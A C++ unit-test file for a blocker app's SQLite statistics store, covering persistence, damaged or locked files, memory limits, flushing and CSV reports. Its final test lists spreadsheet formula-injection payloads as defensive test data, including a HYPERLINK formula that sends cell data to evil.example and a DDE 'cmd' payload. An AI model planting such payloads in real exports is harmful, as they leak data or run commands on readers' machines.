// The statistics in SQLite: kept across runs and instances, flushed by one
// thread and at the end, pruned by age; a file that is damaged, locked, cannot
// be opened or hits a size limit never loses what memory holds.
#include <gtest/gtest.h>
#include <sqlite3.h>
#include <stdlib.h>
#include <sys/resource.h>
#include <unistd.h>

#include <chrono>
#include <csignal>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <regex>
#include <string>
#include <thread>
#include <vector>

#include "app/stats/StatsKeeper.h"
#include "app/stats/StatsReport.h"
#include "app/stats/StatsStore.h"

namespace blinket {
namespace {

class StatsStoreTest : public ::testing::Test {
protected:
    StatsStoreTest() {
        char pattern[] = "/tmp/blinket-stats-XXXXXX";
        EXPECT_NE(::mkdtemp(pattern), nullptr);
        Folder = pattern;
        Path = Folder + "/" + TStatsStore::FileName;
    }
    ~StatsStoreTest() override { std::filesystem::remove_all(Folder); }

    static std::vector<THitCount> Hits(std::int64_t hour, const std::string& host, std::uint64_t hits,
                                       const std::string& site = "") {
        return {{hour, THitKind::hkHTTP, host, site, hits}};
    }
    // The total of the file alone, read by a connection of its own.
    std::uint64_t FileTotal() {
        TStatsStore reader(Path, true);
        std::uint64_t total = 0;
        for (const TStatsRow& row : reader.Sums("host", 0, 1LL << 40)) total += row.Hits;
        return total;
    }
    static std::uint64_t Total(TStatsStore& store) {
        std::uint64_t total = 0;
        for (const TStatsRow& row : store.Sums("host", 0, 1LL << 40)) total += row.Hits;
        return total;
    }

    std::string Folder;
    std::string Path;
};

TEST_F(StatsStoreTest, CountsAddUpAcrossRunsAndInstances) {
    {
        TStatsStore run(Path);
        run.Add(Hits(10, "ads.example", 3, "https://news.example"));
        run.Add(Hits(10, "ads.example", 2, "https://news.example"));
        EXPECT_EQ(run.Save(), "");
    }
    EXPECT_EQ(std::filesystem::status(Path).permissions() & std::filesystem::perms::all,
              std::filesystem::perms::owner_read | std::filesystem::perms::owner_write);
    // Two instances on one folder, saving at the same time.
    TStatsStore a(Path), b(Path);
    std::thread other([&b] {
        for (int i = 0; i < 100; ++i) {
            b.Add(Hits(11, "track.example", 1));
            EXPECT_EQ(b.Save(), "");
        }
    });
    for (int i = 0; i < 100; ++i) {
        a.Add(Hits(10, "ads.example", 1, "https://news.example"));
        EXPECT_EQ(a.Save(), "");
    }
    other.join();
    TStatsStore reader(Path, true);
    const std::vector<TStatsRow> expected = {{"ads.example", 105}, {"track.example", 100}};
    EXPECT_EQ(reader.Sums("host", 0, 100), expected);
    EXPECT_EQ(reader.Sums("site", 0, 100), (std::vector<TStatsRow>{{"https://news.example", 105}, {"", 100}}));
    EXPECT_EQ(reader.Sums("hour", 11, 12), (std::vector<TStatsRow>{{"11", 100}}));
    EXPECT_EQ(reader.Sums("host", 0, 100, 1).size(), 1u);
}

TEST_F(StatsStoreTest, UnopenableFileIsGivenUpAndMemoryCounts) {
    const std::string unopenable = Folder + "/no-such-folder/" + TStatsStore::FileName;
    {
        TStatsStore store(unopenable);
        store.Add(Hits(10, "ads.example", 4));
        EXPECT_NE(store.Save(), "");
        EXPECT_TRUE(store.FileGivenUp());
        store.Add(Hits(10, "ads.example", 1));
        EXPECT_EQ(store.Save(), "") << "said once";
        EXPECT_EQ(Total(store), 5u);
    }
    // A reader raises, and leaves nothing behind (the asan build looks).
    EXPECT_THROW(TStatsStore(unopenable, true), EStatsStore);
}

// A file damaged three ways: not a database, pages overwritten, cut short
// under the running program. A reader (blinket stats) raises instead of
// showing no hits; the program moves the file aside with the date in its
// name, says so once, counts on into a new file, and the next run finds it
// whole.
TEST_F(StatsStoreTest, DamagedFileIsMovedAsideAndANewOneStarted) {
    enum class TDamage { Garbage, Overwritten, CutShort };
    const std::int64_t now = HourOf(std::time(nullptr));
    const std::regex asideName(std::string(TStatsStore::FileName) + R"(\.damaged-\d{4}-\d{2}-\d{2})");
    const auto asides = [this, &asideName] {
        std::vector<std::string> found;
        for (const auto& entry : std::filesystem::directory_iterator(Folder))
            if (std::regex_match(entry.path().filename().string(), asideName)) found.push_back(entry.path().string());
        return found;
    };
    for (const TDamage damage : {TDamage::Garbage, TDamage::Overwritten, TDamage::CutShort}) {
        SCOPED_TRACE(static_cast<int>(damage));
        std::filesystem::remove_all(Folder);
        std::filesystem::create_directory(Folder);
        const std::string garbage(8192, 'x');
        if (damage == TDamage::Garbage) {
            std::ofstream(Path) << garbage;
        } else {
            TStatsStore first(Path);
            for (int i = 0; i < 600; ++i) first.Add(Hits(now - i % 3, "h" + std::to_string(i) + ".example", 5));
            ASSERT_EQ(first.Save(), "");
        }
        const auto size = std::filesystem::file_size(Path);
        if (damage == TDamage::Overwritten) {
            std::fstream file(Path, std::ios::in | std::ios::out | std::ios::binary);
            file.seekp(8192);
            file << std::string(size - 8192, '\xa5');
        }
        if (damage != TDamage::CutShort) {
            EXPECT_THROW(
                {
                    TStatsStore reader(Path, true);
                    reader.Sums("host", 0, now + 1);
                },
                EStatsStore);
        }

        char* text = nullptr;
        std::size_t textSize = 0;
        std::FILE* said = ::open_memstream(&text, &textSize);
        {
            TStatsKeeper keeper(Path, 30, std::chrono::milliseconds(20));
            keeper.ProblemOut = said;
            if (damage == TDamage::CutShort) {
                // Flushed here alone: no flush thread reads the file meanwhile.
                keeper.Count(THitKind::hkHTTP, "before.example", "");
                keeper.Flush(true);
                EXPECT_EQ(FileTotal(), 3001u);
                std::filesystem::resize_file(Path, size / 2);
            } else {
                // The flush thread reads the file through when it starts.
                keeper.Start();
                const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(60);
                while (asides().empty() && std::chrono::steady_clock::now() < deadline)
                    std::this_thread::sleep_for(std::chrono::milliseconds(10));
            }
            for (int i = 0; i < 3; ++i) keeper.Count(THitKind::hkHTTPS, "after.example", "");
            keeper.Flush(true);
            EXPECT_FALSE(keeper.Store().FileGivenUp());
        }
        std::fclose(said);
        const std::string out(text, textSize);
        std::free(text);

        const std::vector<std::string> found = asides();
        ASSERT_EQ(found.size(), 1u);
        EXPECT_EQ(out, "blinket: the statistics file " + Path + " was damaged (" +
                           (damage == TDamage::Garbage    ? "file is not a database"
                            : damage == TDamage::CutShort ? "the file was cut short"
                                                          : "database disk image is malformed") +
                           "); it is kept as " + found[0] + " and a new one is started\n");
        // What was there (a file cut short got its log's pages back when let go).
        if (damage != TDamage::CutShort) {
            EXPECT_EQ(std::filesystem::file_size(found[0]), size);
        }
        EXPECT_EQ(FileTotal(), 3u) << "the new file";
        said = ::open_memstream(&text, &textSize);
        {
            TStatsKeeper again(Path, 30);
            again.ProblemOut = said;
            again.Start();
            again.Flush(true);
        }
        std::fclose(said);
        EXPECT_EQ(std::string(text, textSize), "") << "the next run finds the new file whole";
        std::free(text);
        EXPECT_EQ(asides().size(), 1u);
    }
}

// Another instance moved the file aside (as it does a damaged one) while
// this one had it open: both go on in the new file, and letting go of the
// old one deletes nothing of the new one's (its log has the same name).
TEST_F(StatsStoreTest, AFileMovedAsideIsFollowedToTheNewOne) {
    TStatsStore a(Path), b(Path);
    a.Add(Hits(10, "a.example", 1));
    ASSERT_EQ(a.Save(), "");
    b.Add(Hits(10, "b.example", 2));
    ASSERT_EQ(b.Save(), "");
    const std::string aside = Path + ".moved";
    std::filesystem::rename(Path, aside);
    std::filesystem::rename(Path + "-wal", aside + "-wal");
    std::filesystem::remove(Path + "-shm");
    a.Add(Hits(11, "a.example", 4));
    ASSERT_EQ(a.Save(), "");
    b.Add(Hits(11, "b.example", 8));
    ASSERT_EQ(b.Save(), "");
    EXPECT_EQ(FileTotal(), 12u);
    TStatsStore old(aside, true);
    EXPECT_EQ(Total(old), 3u);
}

// The memory table is bounded (64 MiB); what comes once it is mostly full
// still counts: under the key it already has, else as "other".
TEST_F(StatsStoreTest, FullMemoryTableTurnsNoHitAway) {
    TStatsStore store("");
    store.Add(Hits(0, "ads.example", 2, "https://news.example"));
    std::uint64_t added = 2;
    const std::string padding(3000, 'x');
    for (int hour = 1; hour <= 200; ++hour) {
        std::vector<THitCount> batch;
        for (int i = 0; i < 150; ++i)
            batch.push_back({hour, THitKind::hkHTTP, "h" + std::to_string(i) + ".example",
                             "https://" + std::to_string(i) + padding, 1});
        ASSERT_NO_THROW(store.Add(batch)) << "hour " << hour;
        added += batch.size();
    }
    store.Add(Hits(0, "ads.example", 5, "https://news.example"));
    store.Add(Hits(0, "new.example", 3));
    added += 8;
    const std::vector<TStatsRow> hosts = store.Sums("host", 0, 1000);
    const auto hitsOf = [&hosts](const std::string& host) {
        for (const TStatsRow& row : hosts)
            if (row.Name == host) return row.Hits;
        return std::uint64_t{0};
    };
    EXPECT_EQ(Total(store), added);
    EXPECT_EQ(hitsOf("ads.example"), 7u);
    EXPECT_EQ(hitsOf("new.example"), 0u);
    EXPECT_GE(hitsOf(THitStatistics::OtherHosts), 3u);
}

// A page can bring a new referring site (or host) with every request: 100,000
// of them in one hour keep no more than RowsPerHour rows and one per kind,
// in memory and in the file; the largest counts stay exact, every hit is
// summed, and a host flooded from many sites keeps its total.
TEST_F(StatsStoreTest, AnHourKeepsItsLargestRowsExactlyAndSumsTheRest) {
    constexpr std::int64_t kHour = 100;
    const auto site = [](int i) { return "https://" + std::to_string(i) + std::string(230, 'o') + ".example"; };
    TStatsStore store(Path), memory("");
    std::uint64_t added = 0;
    for (int round = 0; round < 20; ++round) {
        std::vector<THitCount> batch;
        for (int i = 0; i < 4000; ++i) batch.push_back({kHour, THitKind::hkHTTP, "ads.example", site(round * 4000 + i), 1});
        for (int i = 0; i < 1000; ++i)
            batch.push_back({kHour, THitKind::hkHTTPS, "h" + std::to_string(round * 1000 + i) + ".example", "", 1});
        batch.push_back({kHour, THitKind::hkHTTP, "ads.example", "https://news.example", 25});
        batch.push_back({kHour, THitKind::hkHTTPS, "track.example", "https://blog.example", 15});
        batch.push_back({kHour + 1, THitKind::hkHTTP, "next.example", "", 1});
        for (const THitCount& c : batch) added += c.Hits;
        store.Add(batch);
        ASSERT_EQ(store.Save(), "");
        memory.Add(batch);
    }
    sqlite3* db = nullptr;
    ASSERT_EQ(sqlite3_open_v2(Path.c_str(), &db, SQLITE_OPEN_READONLY, nullptr), SQLITE_OK);
    sqlite3_stmt* rows = nullptr;
    ASSERT_EQ(sqlite3_prepare_v2(db, "SELECT COUNT(*), MAX(LENGTH(site)) FROM hits WHERE hour = 100", -1, &rows, nullptr),
              SQLITE_OK);
    ASSERT_EQ(sqlite3_step(rows), SQLITE_ROW);
    EXPECT_LE(sqlite3_column_int64(rows, 0), TStatsStore::RowsPerHour + 3);
    EXPECT_GE(sqlite3_column_int64(rows, 0), TStatsStore::RowsPerHour);
    EXPECT_LE(sqlite3_column_int64(rows, 1), 267);
    sqlite3_finalize(rows);
    sqlite3_close(db);

    for (TStatsStore* kept : {&store, &memory}) {
        EXPECT_EQ(Total(*kept), added);
        const auto hitsOf = [kept](const char* column, const std::string& name) {
            for (const TStatsRow& row : kept->Sums(column, kHour, kHour + 1))
                if (row.Name == name) return row.Hits;
            return std::uint64_t{0};
        };
        EXPECT_EQ(hitsOf("host", "ads.example"), 20u * (4000 + 25));
        EXPECT_EQ(hitsOf("host", "track.example"), 20u * 15);
        EXPECT_EQ(hitsOf("site", "https://news.example"), 20u * 25);
        EXPECT_EQ(hitsOf("site", "https://blog.example"), 20u * 15);
        EXPECT_GT(hitsOf("site", THitStatistics::OtherSites), 20u * 4000 - TStatsStore::RowsPerHour);
        EXPECT_GT(hitsOf("host", THitStatistics::OtherHosts), 0u);
        EXPECT_EQ(hitsOf("kind", "1"), 20u * (1000 + 15));
        EXPECT_EQ(kept->Sums("host", kHour + 1, kHour + 2), (std::vector<TStatsRow>{{"next.example", 20}}));
        EXPECT_LE(kept->Sums("site", kHour, kHour + 1).size(), std::size_t{TStatsStore::RowsPerHour + 3});
    }
}

TEST_F(StatsStoreTest, LockedFileKeepsCountsInMemoryUntilItIsFree) {
    { TStatsStore create(Path, true); }
    sqlite3* other = nullptr;
    ASSERT_EQ(sqlite3_open(Path.c_str(), &other), SQLITE_OK);
    ASSERT_EQ(sqlite3_exec(other, "BEGIN EXCLUSIVE", nullptr, nullptr, nullptr), SQLITE_OK);
    TStatsStore store(Path);
    store.Add(Hits(10, "ads.example", 7));
    EXPECT_NE(store.Save(), "");
    EXPECT_FALSE(store.FileGivenUp());
    EXPECT_EQ(Total(store), 7u);
    sqlite3_exec(other, "COMMIT", nullptr, nullptr, nullptr);
    sqlite3_close(other);
    EXPECT_EQ(store.Save(), "");
    EXPECT_EQ(Total(store), 7u) << "moved, not doubled";
    EXPECT_EQ(FileTotal(), 7u);
}

TEST_F(StatsStoreTest, SizeLimitIsLikeAFullDiskAndPassesWhenLifted) {
    { TStatsStore create(Path, true); }
    TStatsStore store(Path);
    store.Add(Hits(1, "first.example", 1));
    ASSERT_EQ(store.Save(), "");
    rlimit old{};
    ASSERT_EQ(::getrlimit(RLIMIT_FSIZE, &old), 0);
    const auto previous = std::signal(SIGXFSZ, SIG_IGN);
    rlimit tight = old;
    tight.rlim_cur = 4096;  // below the WAL's header and first page
    ASSERT_EQ(::setrlimit(RLIMIT_FSIZE, &tight), 0);
    std::vector<THitCount> many;
    for (int i = 0; i < 2000; ++i) many.push_back({2, THitKind::hkHTTP, "h" + std::to_string(i) + ".example", "", 1});
    store.Add(many);
    const std::string problem = store.Save();
    ASSERT_EQ(::setrlimit(RLIMIT_FSIZE, &old), 0);
    std::signal(SIGXFSZ, previous);
    EXPECT_NE(problem, "");
    EXPECT_FALSE(store.FileGivenUp());
    EXPECT_EQ(Total(store), 2001u);
    EXPECT_EQ(store.Save(), "");
    EXPECT_EQ(FileTotal(), 2001u);
}

TEST_F(StatsStoreTest, KeeperFlushesEachIntervalAndAtTheEndAndPrunes) {
    const std::int64_t now = HourOf(std::time(nullptr));
    {
        TStatsStore old(Path);
        old.Add(Hits(now - 24 * 3 - 1, "old.example", 5));
        old.Add(Hits(now - 24 * 3 + 1, "recent.example", 6));
        ASSERT_EQ(old.Save(), "");
    }
    std::string said;
    {
        TStatsKeeper keeper(Path, 3, std::chrono::milliseconds(50));
        std::atomic<int> flushed{0};
        keeper.OnFlushed = [&flushed] { ++flushed; };
        keeper.Start();
        for (int i = 0; i < 10; ++i) keeper.Count(THitKind::hkHTTP, "ads.example", "https://news.example/x");
        // Written by the flush thread while the keeper lives: a crash now loses nothing.
        const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(30);
        while (FileTotal() != 16 && std::chrono::steady_clock::now() < deadline)
            std::this_thread::sleep_for(std::chrono::milliseconds(20));
        EXPECT_EQ(FileTotal(), 16u) << "pruned old.example, kept recent.example, flushed 10";
        EXPECT_GE(flushed.load(), 1);
        for (int i = 0; i < 3; ++i) keeper.Count(THitKind::hkHTTPS, "late.example", "");
    }
    EXPECT_EQ(FileTotal(), 19u) << "the end flushes";
    // Keeping off: memory only, nothing written.
    std::filesystem::remove(Path);
    {
        TStatsKeeper keeper("", 30);
        keeper.Count(THitKind::hkHTTP, "ads.example", "");
        keeper.Flush(true);
        EXPECT_EQ(Total(keeper.Store()), 1u);
        EXPECT_EQ(keeper.Clear(), "");
        EXPECT_EQ(Total(keeper.Store()), 0u);
    }
    EXPECT_FALSE(std::filesystem::exists(Path));
}

TEST_F(StatsStoreTest, KeeperSaysAFileProblemOnce) {
    const std::string unopenable = Folder + "/no-such-folder/" + TStatsStore::FileName;
    char* text = nullptr;
    std::size_t size = 0;
    std::FILE* said = ::open_memstream(&text, &size);
    {
        TStatsKeeper keeper(unopenable, 30);
        keeper.ProblemOut = said;
        for (int i = 0; i < 3; ++i) {
            keeper.Count(THitKind::hkHTTP, "ads.example", "");
            keeper.Flush(true);
        }
        EXPECT_EQ(Total(keeper.Store()), 3u);
    }
    std::fclose(said);
    const std::string out(text, size);
    std::free(text);
    EXPECT_NE(out.find("statistics cannot be kept in " + unopenable), std::string::npos) << out;
    EXPECT_EQ(out.find('\n'), out.size() - 1) << "one line: " << out;
}

TEST_F(StatsStoreTest, FiguresTextAndCsv) {
    ::setenv("TZ", "UTC", 1);
    ::tzset();
    const std::time_t now = 1'800'000'000 + 5 * 3600 + 60;  // 13:01 UTC
    const std::int64_t hour = HourOf(now);
    TStatsStore store("");
    store.Add({{hour, THitKind::hkHTTP, "ads.example", "https://news.example", 6},
               {hour, THitKind::hkHTTPS, "ads.example", "", 2},
               {hour - 2, THitKind::hkHTTPSRefused, "track, inc.example", "", 2},
               {hour - 24, THitKind::hkHTTP, "yesterday.example", "", 5},
               {hour - 24 * 40, THitKind::hkHTTP, "long-ago.example", "", 9}});
    const TStatsFigures today = StatsFigures(store, now, 1, 10);
    EXPECT_EQ(today.Total, 10u);
    EXPECT_EQ(today.HTTP, 6u);
    EXPECT_EQ(today.HTTPS, 2u);
    EXPECT_EQ(today.HTTPSRefused, 2u);
    EXPECT_EQ(today.ThisHour, 8u);
    EXPECT_EQ(today.Hosts, (std::vector<TStatsRow>{{"ads.example", 8}, {"track, inc.example", 2}}));
    EXPECT_EQ(today.Sites, (std::vector<TStatsRow>{{"https://news.example", 6}, {"", 4}}));
    ASSERT_EQ(today.Hours.size(), 24u);
    EXPECT_EQ(today.Hours[23], 8u);
    EXPECT_EQ(today.Hours[21], 2u);
    EXPECT_EQ(today.Hours[0], 0u);
    ASSERT_EQ(today.DaysHits.size(), 30u);
    EXPECT_EQ(today.DaysHits[29], 10u);
    EXPECT_EQ(today.DaysHits[28], 5u);
    EXPECT_EQ(StatsFigures(store, now, 7, 10).Total, 15u);
    EXPECT_EQ(StatsFigures(store, now, 7, 1).Hosts.size(), 1u);

    const std::string text = StatsText(today);
    EXPECT_NE(text.find("Statistics for today (since 2027-01-15 00:00): 10 hits, 8 this hour\n"), std::string::npos)
        << text;
    EXPECT_NE(text.find("HTTP 6, HTTPS 2 (local certificate authority), HTTPS refused 2\n"), std::string::npos);
    EXPECT_NE(text.find("         8   80.0%  ads.example\n"), std::string::npos) << text;
    EXPECT_NE(text.find("         4   40.0%  (none)\n"), std::string::npos) << text;
    EXPECT_EQ(StatsCsv(today),
              "table,name,hits,share\n"
              "host,ads.example,8,80.0\n"
              "host,\"track, inc.example\",2,20.0\n"
              "site,https://news.example,6,60.0\n"
              "site,,4,40.0\n"
              "total,,10,100.0\n"
              "http,,6,60.0\n"
              "https,,2,20.0\n"
              "https-refused,,2,20.0\n"
              "this-hour,,8,80.0\n");
}

// A request names the host, and a spreadsheet opening the CSV runs a cell
// that starts like a formula: such a name is written as text (an apostrophe
// first, inside quotes), while plain numbers and other names stay as they are.
TEST_F(StatsStoreTest, CsvNamesNeverBecomeFormulas) {
    const struct {
        const char* Name;
        const char* Cell;
    } cases[] = {
        {"=hyperlink(\"http://evil.example/?\"&a1,\"x\")", "\"'=hyperlink(\"\"http://evil.example/?\"\"&a1,\"\"x\"\")\""},
        {"=1+1", "\"'=1+1\""},
        {"+cmd|' /c calc'!a0", "\"'+cmd|' /c calc'!a0\""},
        {"-2+3", "\"'-2+3\""},
        {"-", "\"'-\""},
        {"@sum(a1:a9)", "\"'@sum(a1:a9)\""},
        {"\tads.example", "\"'\tads.example\""},
        {"\r=1", "\"'\r=1\""},
        {"-12", "-12"},
        {"+3.5", "+3.5"},
        {"42", "42"},
        {"ads.example", "ads.example"},
        {"a=b.example", "a=b.example"},
        {"track, inc.example", "\"track, inc.example\""},
    };
    for (const auto& c : cases) {
        TStatsFigures figures;
        figures.Total = 1;
        figures.Hosts = {{c.Name, 1}};
        figures.Sites = {{c.Name, 1}};
        const std::string csv = StatsCsv(figures);
        EXPECT_NE(csv.find("\nhost," + std::string(c.Cell) + ",1,100.0\nsite," + c.Cell + ",1,100.0\n"), std::string::npos)
            << c.Name << "\n" << csv;
    }
}

}  // namespace
}  // namespace blinket
